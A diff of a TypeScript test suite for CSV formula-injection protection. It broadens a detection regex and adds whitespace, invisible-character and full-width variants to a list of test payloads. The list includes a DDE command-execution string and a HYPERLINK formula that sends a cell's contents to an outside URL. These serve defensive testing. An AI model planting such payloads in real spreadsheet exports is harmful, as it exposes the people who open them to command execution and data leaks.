@@ -45,7 +45,8 @@ function parseCsv(text: string): string[][] {
   return rows;
 }
 
-const FORMULA_START = /^[=+\-@\t\r]/;
+// What a spreadsheet runs: a formula sign, plain or full-width, after any blanks it trims.
+const FORMULA_START = /^[ \u00A0\u200B\uFEFF\t\r\n]*[=+\-@＝＋－＠]/;
 
 const PAYLOADS = [
   '=HYPERLINK("https://example.com/?x="&A1;"Tıkla")',
@@ -54,6 +55,17 @@ const PAYLOADS = [
   '@SUM(A1:A9)',
   '\t=1+1',
   '\r=1+1',
+  '\n=1+1',
+  '  =1+1',
+  '\u00A0+1+1',
+  '\u200B-2+3',
+  '\uFEFF@SUM(A1:A9)',
+  ' \t\r\n\u00A0\u200B\uFEFF=1+1',
+  '＝1+1',
+  '＋1+1',
+  '－2+3',
+  '＠SUM(A1:A9)',
+  ' ＝HYPERLINK("x")',
   '=cmd|\' /C calc\'!A0',
   '"; =1+1; "',
   'İki\r\nsatır =1',
@@ -159,7 +171,7 @@ describe('formula-like texts in every export', () => {
   });
 
   it('any text survives the file whole, in its own cell, and never starts a formula', () => {
-    const text = fc.string({ unit: fc.constantFrom('=', '+', '-', '@', '\t', '\r', '\n', '"', ';', ' ', 'a', 'ş', '\u2028') });
+    const text = fc.string({ unit: fc.constantFrom('=', '+', '-', '@', '＝', '＋', '－', '＠', '\t', '\r', '\n', '\u00A0', '\u200B', '\uFEFF', '"', ';', ' ', 'a', 'ş', '\u2028') });
     fc.assert(
       fc.property(fc.array(fc.array(fc.oneof(text, fc.integer()), { minLength: 3, maxLength: 3 }), { maxLength: 5 }), (rows) => {
         const parsed = parseCsv(buildCSV(['A', 'B', 'C'], rows));
